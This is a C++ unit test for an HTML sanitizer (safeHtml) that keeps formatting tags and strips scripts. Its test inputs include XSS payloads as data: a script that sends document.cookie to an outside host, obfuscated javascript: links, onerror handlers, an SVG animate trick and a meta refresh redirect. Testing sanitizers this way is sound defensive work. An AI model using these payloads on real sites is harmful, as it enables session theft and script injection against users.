#include "core/text/safe_html.h"

#include <gtest/gtest.h>

#include <string>

namespace orvanel {
namespace {

struct Case {
    const char* name;
    std::string in;
    std::string out;
};

TEST(SafeHtml, FormattingStaysWhatRunsOrReachesOutGoes) {
    const Case cases[] = {
        // Formatting, as the note editor's buttons write it and as users type it.
        {"editor tags", "un <b>mot</b>\r\n<br>b \xE9", "un <b>mot</b>\r\n<br>b \xE9"},
        {"fonts and paragraphs", "<font face='Bwhebb' size = '5'>abc</font><p align='center'>x</p>",
         "<font face=\"Bwhebb\" size=\"5\">abc</font><p align=\"center\">x</p>"},
        {"colours, lists, tables", "<span style=\"color:red\">r</span><ul><li>a</ul><table border=1><tr><td>c",
         "<span style=\"color:red\">r</span><ul><li>a</ul><table border=\"1\"><tr><td>c"},
        {"links and pictures of the folder", "<a href='Gen%C3%A8se 1-2.txt'>l</a><img src=\"../tools/a.png\" alt=x>",
         "<a href=\"Gen%C3%A8se 1-2.txt\">l</a><img src=\"../tools/a.png\" alt=\"x\">"},
        {"a style sheet", "<style>b{color:red}</style>x", "<style>b{color:red}</style>x"},
        {"a style sheet in comment marks", "<STYLE><!--a:link {color: black}--></STYLE><a>l</a>",
         "<style><!--a:link {color: black}--></style><a>l</a>"},
        {"a style sheet ends at its end tag only", "<style>a<b></STYLE x><script>alert(1)</script>",
         "<style>a<b></style>"},
        {"a NUL in a style sheet joins nothing", std::string("<style>a</style\0>b</style>c", 27),
         "<style>a</style?>b</style>c"},
        {"a lone < and legacy Greek", "a < b <3 lo,goj & <", "a &lt; b &lt;3 lo,goj & &lt;"},
        // Scripts and what runs them.
        {"script", "a<script>new Image().src='http://h/?d='+document.cookie</script>b", "ab"},
        {"script in capitals, unclosed", "a<SCRIPT>alert(1)", "a"},
        {"script ended as a browser ends it", "<script>x='</scr'+'ipt>'</script>z", "z"},
        {"event handlers", "<img src=x onerror=\"alert(1)\"><b ONCLICK=x>t</b>", "<img src=\"x\"><b>t</b>"},
        {"javascript: link", "<a href=\"javascript:alert(1)\">l</a>", "<a>l</a>"},
        {"hidden javascript: link", "<a href=\" jav&#x61;script&colon;alert(1)\">l</a><a href='java\tscript:x'>m</a>",
         "<a>l</a><a>m</a>"},
        {"data pages, not pictures", "<a href='data:text/html,x'>d</a><img src='data:image/png;base64,AA'>",
         "<a>d</a><img src=\"data:image/png;base64,AA\">"},
        // Frames, objects, forms and the rest.
        {"iframe and object", "<iframe src=x>in</iframe><object data=x><param name=a>o</object>.", "."},
        {"svg and math", "<svg><a><animate attributeName=href values=javascript:alert(1) /><text>t</text></a></svg>.",
         "."},
        {"forms keep their text", "<form action=x>Nom <input name=q><button>OK</button></form>", "Nom OK"},
        {"base, meta, link", "<base href='http://h/'><meta http-equiv=refresh content='0;url=http://h'><link rel=x>.",
         "."},
        {"comments", "a<!-- <script>alert(1)</script> -->b<!---->c<!--", "abc"},
        {"a tag the page ends inside", "a<b title='x", "a"},
        // Values are written again, quoted and escaped.
        {"quotes in values", "<b title='say \"hi\" &amp; <go>'>t</b>",
         "<b title=\"say &quot;hi&quot; &amp; &lt;go&gt;\">t</b>"},
        {"unknown tags go, their text stays", "<blink>a</blink><custom-tag x=1>b</custom-tag>", "ab"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(safeHtml(c.in), c.out);
        EXPECT_EQ(safeHtml(c.out), c.out);  // the safe form is its own safe form
    }
}

}  // namespace
}  // namespace orvanel
